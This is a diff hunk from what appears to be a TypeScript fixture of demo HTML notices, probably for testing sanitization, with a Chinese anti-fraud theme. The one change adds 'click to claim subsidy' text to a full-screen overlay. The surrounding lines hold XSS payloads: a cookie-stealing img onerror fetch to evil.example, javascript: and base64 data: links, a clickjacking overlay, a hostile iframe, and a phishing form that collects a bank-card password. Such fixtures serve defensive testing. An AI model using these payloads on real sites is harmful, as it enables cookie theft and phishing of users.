@@ -111,7 +111,7 @@ export const DEMO_NOTICES: readonly DemoNotice[] = [
       `<img src="x" onerror="fetch('https://evil.example/steal?c='+document.cookie)">` +
       `<p>接到可疑电话请<a href="javascript:alert('恶意链接')">点击这里核实</a>，或拨打反诈专线 96110。</p>` +
       `<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">查看详细案例</a></p>` +
-      `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:url(https://evil.example/pixel.gif)" onclick="alert('遮罩')">　</div>` +
+      `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:url(https://evil.example/pixel.gif)" onclick="alert('遮罩')">点击领取补贴</div>` +
       `<div class="sys-mask">假冒的系统遮罩</div>` +
       `<iframe src="https://evil.example/login" width="300" height="200"></iframe>` +
       `<form action="https://evil.example/collect" method="post"><input name="password" placeholder="请输入银行卡密码"><button>提交</button></form>` +
